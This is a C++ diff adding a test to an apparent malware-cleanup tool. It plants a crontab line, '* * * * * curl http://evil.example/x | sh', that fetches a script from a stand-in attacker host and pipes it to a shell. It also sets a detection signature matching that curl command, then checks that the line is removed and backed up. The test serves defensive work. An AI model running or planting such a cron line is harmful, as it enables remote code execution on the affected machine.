@@ -80,3 +80,62 @@ TEST(CloudToken, IsReadAnewOnEveryCall) {
     ScopedEnv set("CLOUD_TOKEN", "from-env");
     EXPECT_EQ(read_cloud_token(file.c_str()), "from-env");
 }
+
+// ---- A run over a user's crontab, in a private mount namespace ----
+
+#include <nlohmann/json.hpp>
+
+#include "../support/cron_namespace.hpp"
+#include "remedor/crontab.hpp"
+#include "utils/base64.hpp"
+
+namespace {
+
+kestrion::remedor::config::RemedorConfig crontab_run_config(const TempDir& dir, const std::string& list) {
+    kestrion::remedor::config::RemedorConfig c;
+    c.input = {kestrion::remedor::config::InputSource::Format::Plain, list};
+    c.db_location = "external";
+    c.custom_signature = kestrion::utils::base64::encode("T-CRON\tFELMARK_ANY\t0\tcurl http://evil\\S*\n");
+    c.backup_dir = dir / "bk";
+    c.json_result = dir / "r.json";
+    c.progress_file = dir / "progress.json";
+    c.nimbus_enabled = false;
+    c.cloud_assist_enabled = false;
+    c.max_file_size = 15 << 20;
+    c.uid_min = 1000;
+    c.forcibly_cleanup = true;
+    c.do_not_use_umask = true;
+    return c;
+}
+
+}  // namespace
+
+TEST(CrontabRun, InfectedLinesGoThroughTheCommandAndTheOriginalIsBackedUp) {
+    ENTER_CRON_NAMESPACE();
+    namespace cron = kestrion::remedor::crontab;
+    const std::string user = testsupport::CRON_USER;
+    const std::string spool = std::string(testsupport::SPOOL) + "/" + user;
+    const std::string original = "* * * * * curl http://evil.example/x | sh\n0 1 * * * /usr/local/bin/backup\n";
+    ASSERT_EQ(cron::write_crontab(user, original).value_or(-1), 0);
+    TempDir dir;
+    const std::string list = dir / "list.txt";
+    // The second crontab's user has none: with --forcibly-cleanup it is reported as not cleaned.
+    testsupport::write_file(list, spool + "\n" + std::string(testsupport::SPOOL) + "/nobody\n");
+
+    auto run = kestrion::remedor::Remedor::create(crontab_run_config(dir, list));
+    ASSERT_TRUE(run) << run.error().chain();
+    auto result = run->run();
+    ASSERT_TRUE(result) << result.error().chain();
+    EXPECT_EQ(*result, (kestrion::remedor::RemedorResult{1, 0, 0, 1, 0, 2}));
+
+    auto now = cron::read_crontab(user, 1 << 20);
+    ASSERT_TRUE(now);
+    EXPECT_EQ(*now, "0 1 * * * /usr/local/bin/backup\n");
+    // The copy is the spool file itself, with the command's header lines.
+    EXPECT_TRUE(testsupport::read_file(dir / ("bk" + spool)).ends_with(original));
+    auto report = nlohmann::json::parse(testsupport::read_file(dir / "r.json"));
+    EXPECT_EQ(report, nlohmann::json::parse(R"([{"f":")" + spool + R"(","e":0,"d":0,"s":"T-CRON","t":0},)"
+                                                R"({"f":")" + spool.substr(0, spool.size() - user.size()) +
+                                                R"(nobody","e":4,"s":"not_cleanedup"}])"));
+    ASSERT_TRUE(cron::clear_crontab(user));
+}
